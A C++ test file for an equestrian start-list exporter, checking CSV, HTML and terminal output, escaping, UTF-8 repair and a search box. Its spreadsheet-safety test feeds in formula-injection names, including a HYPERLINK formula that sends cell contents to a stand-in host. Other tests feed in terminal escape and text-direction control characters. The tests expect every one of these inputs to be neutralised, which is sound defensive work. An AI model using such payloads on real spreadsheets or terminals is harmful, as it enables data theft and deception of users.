// The start list's CSV, HTML and terminal table, read back.
#include "engine/schedule/startlist_texts.h"
#include "startlist/startlist_cells.h"
#include "startlist/startlist_csv.h"
#include "startlist/startlist_html.h"
#include "startlist/startlist_table.h"
#include "tests/startlist_fixtures.h"
#include "tests/support/engine_fixtures.h"

#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <algorithm>
#include <map>
#include <string>
#include <vector>

namespace {

// The UTF-8 byte order mark; every CSV checked here must begin with it, and it is stripped before
// ReadCsv parses the rest.
constexpr std::string_view Bom = "\xEF\xBB\xBF";

// One <td> or <th> of the HTML: its attributes as written and its text unescaped.
struct THtmlCell {
    // Keyed by attribute name; if an attribute were written twice, the later value would replace
    // the earlier one.
    std::map<std::string, std::string> Attrs;
    std::string Text;
};

struct THtmlRow {
    // Empty when the <tr> has no class attribute, because Attributes' map yields an empty string
    // for a missing key.
    std::string Class;
    std::vector<THtmlCell> Cells;
};

// Replaces the five entities the documents use, scanning left to right. A bare '&', '<' or '>'
// left after that fails the test, so every read also checks that the text was escaped. For
// example, "&lt;Pro&gt; &amp; Co" becomes "<Pro> & Co", while "&nbsp;" would be reported as
// unescaped.
std::string Unescape(std::string_view text) {
    static const std::vector<std::pair<std::string_view, char>> entities{
        {"&amp;", '&'}, {"&lt;", '<'}, {"&gt;", '>'}, {"&quot;", '"'}, {"&#39;", '\''}};
    std::string out;
    for (std::size_t i = 0; i < text.size();) {
        bool matched = false;
        for (const auto& [entity, ch] : entities)
            if (text.substr(i, entity.size()) == entity) {
                out += ch;
                i += entity.size();
                matched = true;
                break;
            }
        if (matched) continue;
        if (text[i] == '&' || text[i] == '<' || text[i] == '>')
            ADD_FAILURE() << "unescaped " << text;
        out += text[i++];
    }
    return out;
}

// Attributes of a start tag's inside, such as ` class="gap short" data-label="N°"`.
std::map<std::string, std::string> Attributes(std::string_view tag) {
    std::map<std::string, std::string> attrs;
    // Each pass takes the name back to the space before '=' and the value up to the next double
    // quote. It then drops everything through that quote, so the next search starts after the
    // value. Attributes without a quoted value, such as hidden, are skipped.
    for (std::size_t eq = tag.find("=\""); eq != std::string_view::npos; eq = tag.find("=\"")) {
        const std::size_t nameStart = tag.rfind(' ', eq) + 1;
        const std::size_t end = tag.find('"', eq + 2);
        attrs[std::string(tag.substr(nameStart, eq - nameStart))] =
            Unescape(tag.substr(eq + 2, end - eq - 2));
        tag.remove_prefix(end + 1);
    }
    return attrs;
}

// The rows of the one table section named by `section` ("thead" or "tbody").
std::vector<THtmlRow> HtmlRows(std::string_view html, std::string_view section) {
    // Only the first opening tag and the first closing tag of the section are used. Cells are any
    // tag starting with "<t", so both <td> and <th> count. The +3 offsets skip "<tr", "<td" or
    // "<th" to reach the attributes.
    const std::string open = "<" + std::string(section) + ">";
    const std::string close = "</" + std::string(section) + ">";
    const std::size_t from = html.find(open);
    const std::size_t to = html.find(close);
    EXPECT_NE(from, std::string_view::npos);
    EXPECT_NE(to, std::string_view::npos);
    std::string_view body = html.substr(from + open.size(), to - from - open.size());
    std::vector<THtmlRow> rows;
    for (std::size_t tr = body.find("<tr"); tr != std::string_view::npos; tr = body.find("<tr")) {
        const std::size_t tagEnd = body.find('>', tr);
        const std::size_t rowEnd = body.find("</tr>", tr);
        THtmlRow row;
        row.Class = Attributes(body.substr(tr + 3, tagEnd - tr - 3))["class"];
        std::string_view cells = body.substr(tagEnd + 1, rowEnd - tagEnd - 1);
        for (std::size_t td = cells.find("<t"); td != std::string_view::npos;
             td = cells.find("<t")) {
            const std::size_t cellTagEnd = cells.find('>', td);
            const std::size_t cellEnd = cells.find("</t", cellTagEnd);
            THtmlCell cell;
            cell.Attrs = Attributes(cells.substr(td + 3, cellTagEnd - td - 3));
            cell.Text = Unescape(cells.substr(cellTagEnd + 1, cellEnd - cellTagEnd - 1));
            row.Cells.push_back(std::move(cell));
            // Drops the cell through the '>' of its closing tag, so the next "<t" found belongs to
            // the following cell.
            cells.remove_prefix(cells.find('>', cellEnd) + 1);
        }
        rows.push_back(std::move(row));
        // Five is the length of "</tr>".
        body.remove_prefix(rowEnd + 5);
    }
    return rows;
}

// The search resumes one character past each match, so overlapping occurrences are all counted.
int Count(std::string_view text, std::string_view what) {
    int n = 0;
    for (auto at = text.find(what); at != std::string_view::npos; at = text.find(what, at + 1))
        ++n;
    return n;
}

std::vector<std::string> Texts(const THtmlRow& row) {
    std::vector<std::string> out;
    for (const THtmlCell& cell : row.Cells)
        out.push_back(cell.Text);
    return out;
}

} // namespace

TEST(StartListCsv, ReadsBackWithEverySeparator) {
    const TStartList list = TrickyList();
    // With ',' as the field separator, the ',' used as decimal mark must be quoted to survive the
    // round trip.
    for (const char sep : {';', '\t', ',', ':'}) {
        const std::string bytes = StartListCsv(list, sep, ',');
        ASSERT_EQ(bytes.substr(0, Bom.size()), Bom) << "sep " << int(sep);
        EXPECT_EQ(ReadCsv(std::string_view(bytes).substr(Bom.size()), sep), TrickyCsvCells())
            << "sep " << int(sep);
    }
}

TEST(StartListCsv, QuotesOnlyTheFieldsThatNeedIt) {
    // Only fields that hold a double quote or the separator are quoted, and inner quotes are
    // doubled. Gaps are written in minutes with a decimal comma: 1 min 45 gives 1,75 and 3 min 30
    // gives 3,5. A break row leaves the number and bib fields empty. Only the first five rows are
    // compared.
    const std::string bytes = StartListCsv(TrickyList(), ';', ',');
    const std::string expected =
        "\xEF\xBB\xBFN°;Heure;Dossard cavalier;Cavalier;Dossard cheval;Cheval;Écart cavalier;"
        "Écart cheval\r\n"
        "1;08:00:00;1;\"Léa \"\"Lulu\"\" Martin\";1;Quartz, du Bois;;\r\n"
        "2;08:01:45;1;\"Léa \"\"Lulu\"\" Martin\";2;Éclair:II;1,75;\r\n"
        "3;08:03:30;2;\"Dupont; Jean\";1;Quartz, du Bois;;3,5\r\n"
        ";08:05:15;;Pause 15 min – reprise 08:20:15;;;;\r\n"
        "4;08:20:15;3;Caf\xEF\xBF\xBD  Noir;3;<Tonnerre & Fils>;;\r\n";
    EXPECT_EQ(bytes.substr(0, expected.size()), expected);
    // With ',' as field separator the decimal commas are quoted.
    EXPECT_NE(StartListCsv(TrickyList(), ',', ',').find(",\"20,25\",\"1,75\"\r\n"),
              std::string::npos);
}

TEST(StartListCsv, NamesAreSafeToOpenInASpreadsheet) {
    struct Case {
        std::string name;
        std::string cell; // as a spreadsheet reads the field
    };
    // A name whose first character is not blank and is one of = + - @ gets a leading apostrophe.
    // So does a name whose leading blanks are followed by one of them, the blanks being kept. Tab,
    // CR, other control bytes, C1 controls and direction overrides become spaces first. A leading
    // blank followed by a letter, or a sign inside the name, leaves the name unchanged.
    for (const auto& [name, cell] : {
             Case{"=1+1", "'=1+1"},
             Case{"=HYPERLINK(\"http://evil.example/?d=\"&A1;\"Cliquez ici\")",
                  "'=HYPERLINK(\"http://evil.example/?d=\"&A1;\"Cliquez ici\")"},
             Case{"+33 6 12", "'+33 6 12"},
             Case{"-Dupont", "'-Dupont"},
             Case{"@SUM(A1)", "'@SUM(A1)"},
             Case{"\t=1+1", "' =1+1"},
             Case{"\rDupont", "' Dupont"},
             Case{" =1+1", "' =1+1"},
             // Control bytes become spaces, as in the other documents.
             Case{std::string("A\0B\x1B"
                              "C\aD\x7F"
                              "E",
                              9),
                  "A B C D E"},
             // Other blanks before a formula: no-break, ideographic, typographic, zero width.
             Case{"\u00A0=1+1", "'\u00A0=1+1"},
             Case{"\u3000@SUM(A1)", "'\u3000@SUM(A1)"},
             Case{"\u2007\u200B+1", "'\u2007\u200B+1"},
             Case{"\uFEFF \u202F-2", "'\uFEFF \u202F-2"},
             // A C1 control or a direction override is a space, as the other control bytes.
             Case{"\u0085=1+1", "' =1+1"},
             Case{"\u202E@A1", "' @A1"},
             Case{"\u00A0Dupont", "\u00A0Dupont"},
             Case{"Dupont-Martin", "Dupont-Martin"},
             Case{"Léa = Lulu", "Léa = Lulu"},
             Case{"", ""},
         }) {
        // The same name goes to the first rider and the third horse. rows[0] is the header, so
        // rows[1] column 3 is the first passage's rider and rows[4] column 5 is a horse's name.
        // Seven rows are the header and six passages.
        auto c = WorkedOrder();
        c->Jks[0].Name.Assign(name);
        c->Cvs[2].Name.Assign(name);
        const TStartList list = BuildStartList(*c, TStartListSettings{});
        const std::string bytes = StartListCsv(list, ';', '.');
        const auto rows = ReadCsv(std::string_view(bytes).substr(Bom.size()), ';');
        ASSERT_EQ(rows.size(), 7u) << testing::PrintToString(name);
        EXPECT_EQ(rows[1][3], cell) << testing::PrintToString(name);
        EXPECT_EQ(rows[4][5], cell) << testing::PrintToString(name) << " as a horse's name";
        // The riders' timetable: rider 0 has bib 1; horse 2, bib 3.
        const std::string times = RiderTimesCsv(list, ';');
        const auto timeRows = ReadCsv(std::string_view(times).substr(Bom.size()), ';');
        ASSERT_EQ(timeRows.size(), 7u) << testing::PrintToString(name);
        for (const auto& row : timeRows) {
            // In the timetable, column 1 is the rider's bib and column 4 the horse's, next to the
            // name columns 0 and 5.
            if (row[1] == "1") {
                EXPECT_EQ(row[0], cell) << testing::PrintToString(name);
            }
            if (row[4] == "3") {
                EXPECT_EQ(row[5], cell) << testing::PrintToString(name);
            }
        }
    }
    // Numbers stay numbers: a negative bib number is no formula.
    auto c = WorkedOrder();
    // The bib is written as a number, so a leading minus there gets no apostrophe.
    c->Jks[0].Num = -5;
    const std::string bytes = StartListCsv(BuildStartList(*c, TStartListSettings{}), ';', '.');
    EXPECT_EQ(ReadCsv(std::string_view(bytes).substr(Bom.size()), ';')[1][2], "-5");
}

TEST(StartListCsv, EmptyOrderGivesTheHeaderOnly) {
    // An empty competition still gives the BOM and the header, with its CRLF line end.
    const TStartList list = BuildStartList(TCompetition{}, TStartListSettings{});
    EXPECT_EQ(StartListCsv(list, '\t', '.'),
              "\xEF\xBB\xBFN°\tHeure\tDossard cavalier\tCavalier\tDossard cheval\tCheval\t"
              "Écart cavalier\tÉcart cheval\r\n");
}

TEST(StartListHtml, RowsAndCellsReadBack) {
    const std::string html = StartListHtml(TrickyList(), {"samedi 14 juin 2025"});
    const auto head = HtmlRows(html, "thead");
    ASSERT_EQ(head.size(), 1u);
    // The HTML header repeats the CSV header cell for cell.
    EXPECT_EQ(Texts(head[0]), TrickyCsvCells()[0]);

    const auto rows = HtmlRows(html, "tbody");
    ASSERT_EQ(rows.size(), 7u) << "six passages and one break";
    const std::vector<std::vector<std::string>> expected{
        {"1", "08:00:00", "1", "Léa \"Lulu\" Martin", "1", "Quartz, du Bois", "", ""},
        {"2", "08:01:45", "1", "Léa \"Lulu\" Martin", "2", "Éclair:II", "1 min 45 !", ""},
        {"3", "08:03:30", "2", "Dupont; Jean", "1", "Quartz, du Bois", "", "3 min 30 !"},
        {"", "08:05:15", "Pause 15 min – reprise 08:20:15"},
        {"4", "08:20:15", "3", "Caf\xEF\xBF\xBD  Noir", "3", "<Tonnerre & Fils>", "", ""},
        {"5", "08:22:00", "1", "Léa \"Lulu\" Martin", "3", "<Tonnerre & Fils>", "20 min 15",
         "1 min 45 !"},
        {"6", "08:23:45", "2", "Dupont; Jean", "2", "Éclair:II", "20 min 15", "22 min !"},
    };
    for (std::size_t i = 0; i < rows.size(); ++i)
        EXPECT_EQ(Texts(rows[i]), expected[i]) << "row " << i;

    // The break row's third cell spans six columns, so with number and time the row still covers
    // all eight.
    EXPECT_EQ(rows[3].Class, "break");
    EXPECT_EQ(rows[3].Cells[2].Attrs.at("colspan"), "6");
    for (std::size_t i : {0, 1, 2, 4, 5, 6}) {
        EXPECT_EQ(rows[i].Class, "") << "row " << i;
        // Every cell of a passage row has a data-label equal to its column's header. Only the two
        // gap columns have the class "gap", and "short" is present exactly when the shown text
        // ends with " !".
        for (std::size_t col = 0; col < 8; ++col) {
            const THtmlCell& cell = rows[i].Cells[col];
            EXPECT_EQ(cell.Attrs.at("data-label"), TrickyCsvCells()[0][col]);
            const std::string cls = cell.Attrs.count("class") ? cell.Attrs.at("class") : "";
            const bool isGap = col >= 6;
            const bool flagged = cell.Text.ends_with(" !");
            EXPECT_EQ(cls.find("gap") != std::string::npos, isGap) << i << "/" << col;
            EXPECT_EQ(cls.find("short") != std::string::npos, flagged) << i << "/" << col;
        }
    }
}

TEST(StartListHtml, SelfContainedPageForAPhone) {
    // The title, the date and the summary are escaped, including the apostrophe as &#39;. The
    // summary writes one rider in the singular and three horses in the plural. No http, src=,
    // <link, url( or @import may appear, so the page loads nothing else.
    const std::string html = StartListHtml(TrickyList(), {"samedi 14 juin 2025 <matin>"});
    EXPECT_TRUE(html.starts_with("<!DOCTYPE html>"));
    EXPECT_NE(html.find("<meta charset=\"utf-8\">"), std::string::npos);
    EXPECT_NE(html.find("<meta name=\"viewport\" content=\"width=device-width, initial-scale=1\">"),
              std::string::npos);
    EXPECT_NE(html.find("@media (max-width:"), std::string::npos);
    EXPECT_NE(html.find("<title>Grand Prix &lt;Pro&gt; &amp; Co</title>"), std::string::npos);
    EXPECT_NE(html.find("<h1>Grand Prix &lt;Pro&gt; &amp; Co</h1>"), std::string::npos);
    EXPECT_NE(html.find("samedi 14 juin 2025 &lt;matin&gt;"), std::string::npos);
    EXPECT_NE(html.find("Dernier départ 08:23:45 · 1 cavalier sous l&#39;écart minimal · 3 "
                        "chevaux sous l&#39;écart minimal"),
              std::string::npos);
    for (const char* outside : {"http", "src=", "<link", "url(", "@import"})
        EXPECT_EQ(html.find(outside), std::string::npos) << outside;
    EXPECT_EQ(html.find("<Tonnerre"), std::string::npos);
    // The search box waits, hidden, for the page's own script to show it.
    EXPECT_NE(html.find("<p class=\"search\" hidden><input type=\"search\" id=\"search\""),
              std::string::npos);
    EXPECT_EQ(Count(html, "<script>"), 1);

    TStartList untitled = TrickyList();
    // Without a title the heading falls back to "Départs".
    untitled.Settings.Title.clear();
    EXPECT_NE(StartListHtml(untitled, {}).find("<h1>Départs</h1>"), std::string::npos);
}

TEST(StartListTable, AlignedByCodePoints) {
    // Columns are padded by code points, not bytes: "Éloïse" takes six columns although it is
    // eight bytes long. Passages come every 120 s, and the break {1, 10} follows the first line:
    // 08:02 plus 10 min gives 08:12. Bob's horse Élan last started at 08:00, 12 min earlier, under
    // the 30-minute minimum, so the gap is flagged. Éloïse's 14 min is above 10 and is not.
    auto c = MakeOrder({{1, 1}, {2, 1}, {1, 2}});
    c->Jks[0].Name.Assign("Éloïse");
    c->Jks[1].Name.Assign("Bob");
    c->Cvs[0].Name.Assign("Élan");
    c->Cvs[1].Name.Assign("Quartz");
    TStartListSettings s;
    s.Title = "Concours d'été";
    s.Interval = 120;
    s.Breaks = {{1, 10}};
    s.Details = "Piste 2";
    const std::string expected = R"(Concours d'été
Piste 2
samedi 14 juin 2025
Écart minimal : cavaliers 10 min, chevaux 30 min
N°  Heure  Dossard cavalier  Cavalier  Dossard cheval  Cheval  Écart cavalier  Écart cheval
 1  08:00                 1  Éloïse                 1  Élan
    08:02                    Pause 10 min – reprise 08:12
 2  08:12                 2  Bob                    1  Élan                        12 min !
 3  08:14                 1  Éloïse                 2  Quartz          14 min

Dernier départ 08:14 · 1 cheval sous l'écart minimal
)";
    EXPECT_EQ(StartListTable(BuildStartList(*c, s), {"samedi 14 juin 2025"}), expected);
    // For the board: no gaps, no minimums, no summary.
    const std::string posted = R"(Concours d'été
Piste 2
samedi 14 juin 2025
N°  Heure  Dossard cavalier  Cavalier  Dossard cheval  Cheval
 1  08:00                 1  Éloïse                 1  Élan
    08:02                    Pause 10 min – reprise 08:12
 2  08:12                 2  Bob                    1  Élan
 3  08:14                 1  Éloïse                 2  Quartz
)";
    // The posted version drops the minimums, both gap columns and the summary.
    EXPECT_EQ(
        StartListTable(BuildStartList(*c, s), {"samedi 14 juin 2025", TStartListVersion::Posted}),
        posted);
}

TEST(StartListTable, NamesWithLineBreaksStayOnTheirLine) {
    const std::string table = StartListTable(TrickyList(), {});
    // Title, the minimums, header, six passages, one break, an empty line, the summary.
    EXPECT_EQ(std::count(table.begin(), table.end(), '\n'), 12);
    EXPECT_EQ(table.find('\r'), std::string::npos);
    // The same double space as in this name's CSV cell.
    EXPECT_NE(table.find("Caf\xEF\xBF\xBD  Noir"), std::string::npos);
}

TEST(StartListCells, InvalidUtf8BecomesReplacementCharacters) {
    const std::string r = "\xEF\xBF\xBD";
    struct Case {
        std::string in;
        std::string out;
    };
    for (const auto& [in, out] : {
             // Every byte of a rejected sequence becomes one U+FFFD, as in two replacements for
             // the two bytes of a cut three-byte character. Valid sequences up to U+10FFFF are
             // kept whole.
             Case{"Éloïse €𝄞", "Éloïse €𝄞"}, Case{"Caf\xE9", "Caf" + r}, // Latin-1
             Case{"ab\xC3", "ab" + r},                                   // cut inside a character
             Case{"\xE2\x82", r + r},                      // cut after two of three bytes
             Case{"\xC0\xAF", r + r},                      // overlong "/"
             Case{"\xE0\x80\xAF", r + r + r},              // overlong, three bytes
             Case{"\xED\xA0\x80", r + r + r},              // a surrogate
             Case{"\xF4\x90\x80\x80", r + r + r + r},      // above U+10FFFF
             Case{"\x80x", r + "x"},                       // a lone continuation byte
             Case{"\xF4\x8F\xBF\xBF", "\xF4\x8F\xBF\xBF"}, // U+10FFFF itself
         })
        EXPECT_EQ(ValidUtf8(in), out) << in;
    // Tab, CR, LF and DEL each become one space, so CRLF gives two.
    EXPECT_EQ(OneLine("a\tb\r\nc\x7F"), "a b  c ");
    EXPECT_EQ(DisplayWidth("Écart"), 5);
    // The width counts code points, so the euro sign, the four-byte musical symbol and the
    // replacement character count one each.
    EXPECT_EQ(DisplayWidth("€𝄞" + r), 3);
}

// What would break a line or turn the text around on a terminal, in a cell or in a title becomes
// a space, one per character; the characters beside those ranges stay.
TEST(StartListCells, OneLineLeavesNoControlNorDirectionChange) {
    struct Case {
        std::string in;
        std::string out;
    };
    // C1 controls U+0080–U+009F, line and paragraph separators, embeddings, overrides and isolates
    // each become one space. The neighbouring code points on either side of those ranges stay. A
    // lone lead byte is first replaced by U+FFFD.
    for (const auto& [in, out] : {
             Case{"a\u0080b\u009Fc", "a b c"},               // the first and last C1 controls
             Case{"\u009B31mRouge\u009B0m", " 31mRouge 0m"}, // CSI
             Case{"\u009D0;titre\u009C", " 0;titre "},       // OSC ... ST
             Case{"Jean\u2028Dupont\u2029", "Jean Dupont "},
             Case{"\u202Aa\u202Bb\u202Cc\u202Dd\u202Ee", " a b c d e"},
             Case{"\u2066a\u2067b\u2068c\u2069", " a b c "},
             // Neighbours that stay: no-break space, Latin-1 letters, marks of direction
             // without override, the separators' neighbours.
             Case{"\u00A0\u00A9\u00E9", "\u00A0\u00A9\u00E9"},
             Case{"\u200E\u200F\u2027\u202F\u2065\u206A", "\u200E\u200F\u2027\u202F\u2065\u206A"},
             Case{"\xC2", "\xEF\xBF\xBD"},
         })
        EXPECT_EQ(OneLine(in), out) << testing::PrintToString(in);
}

namespace {

// The code points of valid UTF-8 text.
std::vector<char32_t> CodePoints(std::string_view text) {
    std::vector<char32_t> out;
    for (std::size_t i = 0; i < text.size();) {
        const auto b0 = static_cast<unsigned char>(text[i]);
        // The lead byte gives the length; its payload mask is 0x3F shifted right by n−1, giving
        // 0x1F, 0x0F or 0x07. For example, "é" (C3 A9) decodes as 0x03 << 6 | 0x29 = 0xE9. A
        // sequence cut at the end keeps only the bytes present.
        const std::size_t n = b0 < 0x80 ? 1 : b0 < 0xE0 ? 2 : b0 < 0xF0 ? 3 : 4;
        char32_t c = n == 1 ? b0 : b0 & (0x3F >> (n - 1));
        for (std::size_t k = 1; k < n && i + k < text.size(); ++k)
            c = (c << 6) | (static_cast<unsigned char>(text[i + k]) & 0x3F);
        out.push_back(c);
        i += n;
    }
    return out;
}

} // namespace

// Names, title and details with C1 controls, direction overrides and line separators: none of
// these reaches the terminal's table, the CSV or the HTML, in either document; the letters stay.
TEST(StartListDocuments, NoControlNorDirectionChangeReachesADocument) {
    const TStartList list = HostileList();
    const TDocumentOptions posted{"samedi 14 juin 2025", TStartListVersion::Posted};
    const std::vector<std::pair<std::string, std::string>> documents = {
        {"table", StartListTable(list, {})},
        {"posted table", StartListTable(list, posted)},
        {"timetable", RiderTimesTable(list, {})},
        {"csv", StartListCsv(list, ';', ',')},
        {"timetable csv", RiderTimesCsv(list, ';')},
        {"html", StartListHtml(list, {})},
        {"posted html", StartListHtml(list, posted)},
        {"timetable html", RiderTimesHtml(list, {})},
    };
    for (const auto& [what, text] : documents) {
        for (const char32_t c : CodePoints(text)) {
            // LF and CR are the only C0 controls allowed. DEL and the C1 range are refused with
            // them.
            const bool control = (c < 0x20 && c != '\n' && c != '\r') || (c >= 0x7F && c <= 0x9F);
            const bool direction = (c >= 0x202A && c <= 0x202E) || (c >= 0x2066 && c <= 0x2069);
            EXPECT_FALSE(control || direction || c == 0x2028 || c == 0x2029)
                << what << ": U+" << std::hex << static_cast<uint32_t>(c);
        }
        for (const char* kept : {"Rouge", "nimda", "Dupont", "Titre", "Cheval", "Quartz"})
            EXPECT_NE(text.find(kept), std::string::npos) << what << ": " << kept;
        // CRLF must appear in the CSV documents and nowhere else.
        EXPECT_EQ(text.find("\r\n") != std::string::npos, what.find("csv") != std::string::npos)
            << what << ": line ends";
    }
}

namespace {

// The page's own script run by node on the page's rows, each query typed into its search box.
std::vector<std::string> Search(const std::string& html, const std::vector<std::string>& queries) {
    QTemporaryDir dir;
    const QString page = dir.filePath(QStringLiteral("page.html"));
    QFile file(page);
    EXPECT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(html.data(), static_cast<qint64>(html.size()));
    file.close();
    // Looks node up on PATH under both of its usual names. Each printed line reports one query,
    // after a first line telling whether the search box was shown.
    QString node = QStandardPaths::findExecutable(QStringLiteral("node"));
    if (node.isEmpty()) node = QStandardPaths::findExecutable(QStringLiteral("nodejs"));
    EXPECT_FALSE(node.isEmpty()) << "node is missing (scripts/setup.sh installs nodejs)";
    QStringList args{QStringLiteral(CONCOURS_SOURCE_DIR "/tests/html_search.js"), page};
    for (const std::string& q : queries)
        args << QString::fromStdString(q);
    QProcess p;
    p.start(node, args);
    EXPECT_TRUE(p.waitForFinished(60000));
    EXPECT_EQ(p.exitCode(), 0) << p.readAllStandardError().toStdString();
    std::vector<std::string> lines;
    for (const QByteArray& line : p.readAllStandardOutput().split('\n'))
        if (!line.isEmpty()) lines.push_back(line.toStdString());
    return lines;
}

// Riders 1 "Zoé", 2 "émile", 3 "Arthur" and horses 5, 6, 7 on five passages, every 2 minutes.
TStartList RidersList() {
    // Pairs are rider bib and horse bib. Jks and Cvs are indexed in bib order, so Jks[0] is rider
    // 1 and Cvs[0] is horse 5.
    auto c = MakeOrder({{2, 5}, {1, 6}, {3, 7}, {2, 6}, {1, 5}});
    c->Jks[0].Name.Assign("Zoé");
    c->Jks[1].Name.Assign("émile; \"Mimile\"");
    c->Jks[2].Name.Assign("Arthur");
    c->Cvs[0].Name.Assign("Quartz");
    c->Cvs[1].Name.Assign("Éclair");
    c->Cvs[2].Name.Assign("<Titan>");
    TStartListSettings s;
    s.Title = "Grand Prix";
    s.Details = "Piste 1";
    s.Interval = 120;
    return BuildStartList(*c, s);
}

} // namespace

TEST(StartListHtml, PostedVersionHasNoGapsNoSummaryAndTheStewardsTheirMinimums) {
    TStartList list = TrickyList();
    list.Settings.Details = "Piste 1 · 115 cm";
    const std::string stewards = StartListHtml(list, {"samedi 14 juin 2025"});
    const std::string posted =
        StartListHtml(list, {"samedi 14 juin 2025", TStartListVersion::Posted});
    // Both versions keep the details, the date and all seven body rows.
    for (const std::string* html : {&stewards, &posted}) {
        EXPECT_NE(html->find("<p class=\"details\">Piste 1 · 115 cm</p>"), std::string::npos);
        EXPECT_NE(html->find("<p class=\"date\">samedi 14 juin 2025</p>"), std::string::npos);
        EXPECT_EQ(HtmlRows(*html, "tbody").size(), 7u);
    }
    EXPECT_NE(stewards.find("<p class=\"minimums\">Écart minimal : cavaliers 10 min, chevaux "
                            "30 min</p>"),
              std::string::npos);
    EXPECT_NE(stewards.find("<p class=\"summary\">"), std::string::npos);
    EXPECT_EQ(Texts(HtmlRows(posted, "thead")[0]),
              (std::vector<std::string>{"N°", "Heure", "Dossard cavalier", "Cavalier",
                                        "Dossard cheval", "Cheval"}));
    const auto rows = HtmlRows(posted, "tbody");
    EXPECT_EQ(rows[1].Cells.size(), 6u);
    // Six columns minus number and time leave the break four to span.
    EXPECT_EQ(rows[3].Cells[2].Attrs.at("colspan"), "4") << "the break across four columns";
    // " !<" would be a flagged gap just before its closing tag.
    for (const char* stewardsOnly : {"Écart", "Dernier départ", "class=\"minimums\"", " !<"})
        EXPECT_EQ(posted.find(stewardsOnly), std::string::npos) << stewardsOnly;
}

// The search box filters the rows as one types: by name, accents and case aside, or by bib.
TEST(StartListHtml, TheSearchBoxKeepsTheRowsOfANameOrABib) {
    const std::vector<std::string> lines =
        Search(StartListHtml(TrickyList(), {}), {"", "lea", "LÉA", "2", "tonnerre", "&", "xyz"});
    const std::vector<std::string> expected = {
        "box shown",
        ": items 0,1,2,3,4,5 breaks shown",
        "lea: items 0,1,4 breaks hidden",
        "LÉA: items 0,1,4 breaks hidden",
        // Rider 2 (lines 3 and 6) or horse 2 (lines 2 and 6).
        "2: items 1,2,5 breaks hidden",
        "tonnerre: items 3,4 breaks hidden",
        "&: items 3,4 breaks hidden",
        "xyz: items  breaks hidden | Aucun nom ni dossard ne correspond à « xyz ».",
    };
    EXPECT_EQ(lines, expected);
}

TEST(RiderTimesCsv, OneLinePerStartRidersInNameOrder) {
    // Riders are sorted by name with the accented lowercase "émile" between Arthur and Zoé, which
    // byte order would not give. Each rider's starts follow in time order. The name holding ';'
    // and quotes is quoted, with its quotes doubled.
    EXPECT_EQ(RiderTimesCsv(RidersList(), ';'),
              "\xEF\xBB\xBF"
              "Cavalier;Dossard cavalier;Heure;N°;Dossard cheval;Cheval\r\n"
              "Arthur;3;08:04:00;3;7;<Titan>\r\n"
              "\"émile; \"\"Mimile\"\"\";2;08:00:00;1;5;Quartz\r\n"
              "\"émile; \"\"Mimile\"\"\";2;08:06:00;4;6;Éclair\r\n"
              "Zoé;1;08:02:00;2;6;Éclair\r\n"
              "Zoé;1;08:08:00;5;5;Quartz\r\n");
    const TStartList empty = BuildStartList(TCompetition{}, TStartListSettings{});
    EXPECT_EQ(RiderTimesCsv(empty, '\t'),
              "\xEF\xBB\xBF"
              "Cavalier\tDossard cavalier\tHeure\tN°\tDossard cheval\tCheval\r\n");
}

TEST(RiderTimesTable, EachRiderThenItsStarts) {
    // Each rider's heading is the name with its bib in brackets, followed by its starts indented
    // under the column headings.
    EXPECT_EQ(RiderTimesTable(RidersList(), {"samedi 14 juin 2025"}), R"(Grand Prix
Horaires par cavalier
Piste 1
samedi 14 juin 2025
  Heure  N°  Dossard cheval  Cheval
Arthur (3)
  08:04   3               7  <Titan>
émile; "Mimile" (2)
  08:00   1               5  Quartz
  08:06   4               6  Éclair
Zoé (1)
  08:02   2               6  Éclair
  08:08   5               5  Quartz
)");
}

TEST(RiderTimesHtml, OneGroupPerRiderInNameOrderAndTheSearchKeepsWholeGroups) {
    const std::string html = RiderTimesHtml(RidersList(), {"samedi 14 juin 2025"});
    EXPECT_NE(html.find("<title>Grand Prix – Horaires par cavalier</title>"), std::string::npos);
    EXPECT_NE(html.find("<h2>Horaires par cavalier</h2>"), std::string::npos);
    EXPECT_NE(html.find("<p class=\"details\">Piste 1</p>"), std::string::npos);
    // One tbody per rider. data-bibs lists the rider's bib and then its horses' bibs.
    EXPECT_EQ(Count(html, "<tbody class=\"rider\""), 3);
    const std::size_t arthur = html.find("<span class=\"name\">Arthur</span>");
    const std::size_t emile = html.find("<span class=\"name\">émile; &quot;Mimile&quot;</span>");
    const std::size_t zoe = html.find("<span class=\"name\">Zoé</span>");
    EXPECT_TRUE(arthur < emile && emile < zoe && zoe != std::string::npos);
    EXPECT_NE(html.find("data-bibs=\"2 5 6\""), std::string::npos) << "the rider's and its horses'";
    EXPECT_NE(html.find("<td class=\"time\" data-label=\"Heure\">08:06</td>"), std::string::npos);
    EXPECT_EQ(html.find("Écart"), std::string::npos);
    // Items here are rider groups in name order. "6" keeps both riders who rode horse 6, and "3"
    // finds Arthur by his bib.
    const std::vector<std::string> expected = {
        "box shown", "EMILE: items 1 breaks shown", "6: items 1,2 breaks shown",
        "titan: items 0 breaks shown", "3: items 0 breaks shown"};
    EXPECT_EQ(Search(html, {"EMILE", "6", "titan", "3"}), expected)
        << "whole riders: by a name, a horse's included, or a bib";
}
